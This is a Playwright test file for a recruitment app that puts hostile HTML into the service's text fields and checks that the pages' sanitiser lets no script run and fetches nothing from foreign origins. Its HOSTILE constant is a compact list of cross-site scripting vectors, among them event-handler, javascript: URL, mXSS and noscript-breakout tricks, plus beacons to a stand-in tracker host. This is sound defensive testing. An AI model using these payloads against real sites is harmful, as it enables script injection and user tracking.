/**
 * Hostile HTML in every text the service sends to be shown as rich text (feed cards, a job's
 * description and its nearby jobs, the recruiter's own posts) and in the texts
 * shown as plain text (a resume's introduction, the invitation notice): the real answers of a
 * seeded service, with the hostile HTML put into those members on their way to the page. Nothing
 * may run (a global flag stays unset, no dialog opens), no element may carry an `on…` attribute,
 * and the phone may ask nothing of any origin but the service and the image origin.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { BrowserContext, Page, Route } from 'playwright-core';
import { APP, SERVICE, closeRig, newPhone, openRig, quiet, refusedInlineHandler, settled, signIn, type Rig } from '../support';

const IMAGE_ORIGIN = 'http://127.0.0.1:30002';
const OWN_ORIGINS = new Set([new URL(SERVICE).origin, IMAGE_ORIGIN]);

/** Every way we know of to run script or fetch from elsewhere out of a piece of HTML. */
const HOSTILE =
  '<p>HOSTILE-TEXT</p>' +
  '<img src="x" onerror="window.__pwned=1;alert(1)">' +
  '<img src="https://tracker.example/beacon.gif?u=1">' +
  '<img src="http://127.0.0.1:30009/beacon.gif">' +
  `<img src="${IMAGE_ORIGIN}/nope.png" srcset="https://tracker.example/2x.png 2x">` +
  '<script>window.__pwned=2</script>' +
  '<a href="javascript:window.__pwned=3">a</a><a href="https://tracker.example/out" ping="https://tracker.example/ping">b</a>' +
  '<svg><script>window.__pwned=4</script><animate onbegin="window.__pwned=5" attributeName="x" dur="1s"/></svg>' +
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=6">' +
  '<iframe srcdoc="<script>parent.__pwned=7</script>" src="https://tracker.example/frame"></iframe>' +
  '<form action="https://tracker.example/collect"><input name="q" autofocus onfocus="window.__pwned=8"><button>go</button></form>' +
  '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=9">' +
  '<link rel="prefetch" href="https://tracker.example/next"><link rel="stylesheet" href="https://tracker.example/a.css">' +
  '<div style="background:url(https://tracker.example/bg.png)">x</div>' +
  '<table background="https://tracker.example/t.png"><tr><td>t</td></tr></table>' +
  '<video poster="https://tracker.example/p.png"><source src="https://tracker.example/v.mp4"></video>' +
  '<details open ontoggle="window.__pwned=10"><summary>s</summary></details>' +
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=11>">' +
  '<base href="https://tracker.example/">';

/** The members of answers that carry text to be drawn, rich or plain. */
const TEXT_MEMBERS = new Set(['desc', 'jobDesc', 'intro', 'summary', 'nickName', 'title']);

function poison(value: unknown): unknown {
  if (Array.isArray(value)) return value.map(poison);
  if (typeof value === 'object' && value !== null) {
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, TEXT_MEMBERS.has(k) && typeof v === 'string' ? HOSTILE : poison(v)]));
  }
  return value;
}

/** Answers pass with their text members replaced by the hostile HTML; text answers (a notice) become it. */
async function poisonAnswers(context: BrowserContext): Promise<void> {
  await context.route(/\/(work|app)\/(searchJob|retrieveHomeNavConfig|fetchJobDetail|retrieveJobs|fetchWorkerDetail|fetchNotice)\b/, async (route: Route) => {
    const res = await route.fetch();
    const text = await res.text();
    let body: string;
    try {
      const parsed: unknown = JSON.parse(text);
      body = JSON.stringify(typeof parsed === 'string' ? HOSTILE : poison(parsed));
    } catch {
      body = text;
    }
    await route.fulfill({ response: res, body });
  });
}

interface Findings {
  pwned: unknown;
  handlers: string[];
  scripts: number;
  hostileShown: boolean;
}

async function findings(page: Page): Promise<Findings> {
  return page.evaluate(() => {
    const all = Array.from(document.querySelectorAll('*'));
    return {
      pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
      handlers: all.flatMap((el) => el.getAttributeNames().filter((n) => /^on/i.test(n)).map((n) => `${el.tagName}[${n}]`)),
      scripts: document.querySelectorAll('section.page script, section.page iframe, section.page form, section.page link, section.page base, section.page meta').length,
      hostileShown: document.body.innerText.includes('HOSTILE-TEXT'),
    };
  });
}

let rig: Rig;

beforeAll(async () => {
  rig = await openRig();
});

afterAll(async () => {
  await closeRig(rig);
});

/** A recruiter's phone with every answer poisoned, recording each request it makes and each dialog. */
async function poisonedPhone() {
  const phone = await newPhone(rig.browser);
  await signIn(phone.context, '13800000002');
  await poisonAnswers(phone.context);
  const foreign: string[] = [];
  phone.context.on('request', (r) => {
    const url = new URL(r.url());
    if (/^(https?|wss?):$/.test(url.protocol) && !OWN_ORIGINS.has(url.origin)) foreign.push(r.url());
  });
  let dialogs = 0;
  phone.page.on('dialog', (d) => {
    dialogs += 1;
    void d.dismiss();
  });
  return { ...phone, foreign, dialogs: () => dialogs };
}

function someJobId(): number {
  return (rig.db.prepare('SELECT id FROM job WHERE state = 0 ORDER BY id LIMIT 1').get() as { id: number }).id;
}

function someResumeId(): number {
  return (rig.db.prepare('SELECT id FROM resume ORDER BY id LIMIT 1').get() as { id: number } | undefined)?.id ?? 1;
}

describe('hostile HTML in the service’s texts', () => {
  it.each<[string, () => string, string]>([
    ['the home feed’s cards', () => '#/pages/home/home', 'home'],
    ['a job’s description and its nearby jobs', () => `#/pages/home/jobdetail?id=${someJobId()}`, 'jobdetail'],
    ['the recruiter’s own posts', () => '#/pages/home/joblist', 'joblist'],
    ['a resume’s introduction', () => `#/pages/home/resume?id=${someResumeId()}`, 'resume'],
    ['the invitation notice', () => '#/pages/home/invite', 'invite'],
  ])('%s run nothing and fetch nothing foreign', async (_what, address, name) => {
    const { context, page, errors, foreign, dialogs } = await poisonedPhone();
    try {
      await page.goto(`${APP}${address()}`);
      await page.locator(`section.page[data-page="${name}"]:visible`).waitFor();
      // The rich text is drawn through the sanitiser once it has loaded after the first paint.
      await quiet(page);
      if (name === 'home') {
        // The first cards come filled into index.html; the next page is asked for, and poisoned.
        const next = page.waitForRequest((r) => r.url().includes('/work/searchJob'));
        const box = await page.locator('section.page[data-page="home"]').boundingBox();
        await page.mouse.move((box?.x ?? 0) + 100, 300);
        let asked = false;
        void next.then(() => (asked = true));
        for (let i = 0; i < 30 && !asked; i++) {
          await page.mouse.wheel(0, 600);
          await settled(page);
        }
        await next;
        await quiet(page);
      }
      const found = await findings(page);
      expect({ ...found, hostileShown: undefined, foreign, dialogs: dialogs(), errors: errors.filter((e) => !/Failed to load resource/.test(e) && !refusedInlineHandler(e)) }).toEqual({
        pwned: null,
        handlers: [],
        scripts: 0,
        hostileShown: undefined,
        foreign: [],
        dialogs: 0,
        errors: [],
      });
      // The hostile answer did reach the page (as text or as sanitised HTML).
      if (name !== 'invite') expect(found.hostileShown, 'the poisoned text is on the screen').toBe(true);
    } finally {
      await context.close();
    }
  });
});
